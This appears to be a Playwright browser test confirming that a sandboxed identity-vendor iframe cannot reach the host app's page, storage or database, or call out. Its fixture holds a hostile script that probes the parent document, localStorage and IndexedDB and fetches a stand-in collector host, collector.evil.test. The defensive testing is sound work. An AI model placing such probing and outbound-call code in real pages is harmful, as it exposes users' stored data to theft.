import { expect, test } from './fixtures';
import { harnessUrl } from './harness/url';

// A vendor page gone bad: it looks for the app's page, its storage and database, and calls a host of its own.
const HOSTILE = `<!DOCTYPE html><html><body><script>
(async function () {
  var found = [];
  try { found.push('app page: ' + parent.document.title); } catch (e) { found.push('app page blocked'); }
  try { found.push('storage: ' + localStorage.length); } catch (e) { found.push('storage blocked'); }
  try { indexedDB.open('zuvo'); found.push('database opened'); } catch (e) { found.push('database blocked'); }
  try { await fetch('https://collector.evil.test/take'); found.push('call made'); } catch (e) { found.push('call blocked'); }
  document.body.textContent = found.join(', ');
})();
</script></body></html>`;

test('the identity vendor page runs in an origin of its own under its own policy: nothing of the app reaches it', async ({
  page,
  context,
  allowConsoleErrors,
}) => {
  // The browser reports the vendor page's refused call.
  allowConsoleErrors(
    /violates the following Content Security Policy directive/,
    /Refused to connect because it violates/,
  );
  const calls: string[] = [];
  await context.route('https://collector.evil.test/**', (route) => {
    calls.push(route.request().url());
    return route.fulfill({ status: 200, headers: { 'Access-Control-Allow-Origin': '*' }, body: 'ok' });
  });
  await page.goto(harnessUrl('kyc-vendor-page'));
  await page.evaluate((text) => {
    (window as { __vendorPage?: string }).__vendorPage = text;
  }, HOSTILE);
  await page.getByRole('button', { name: 'Open the vendor page' }).click();
  await expect(page.locator('iframe[title="Take Selfie"]')).toHaveAttribute('sandbox', 'allow-scripts');
  await expect(page.frameLocator('iframe[title="Take Selfie"]').locator('body')).toHaveText(
    'app page blocked, storage blocked, database blocked, call blocked',
  );
  expect(calls).toEqual([]);
});
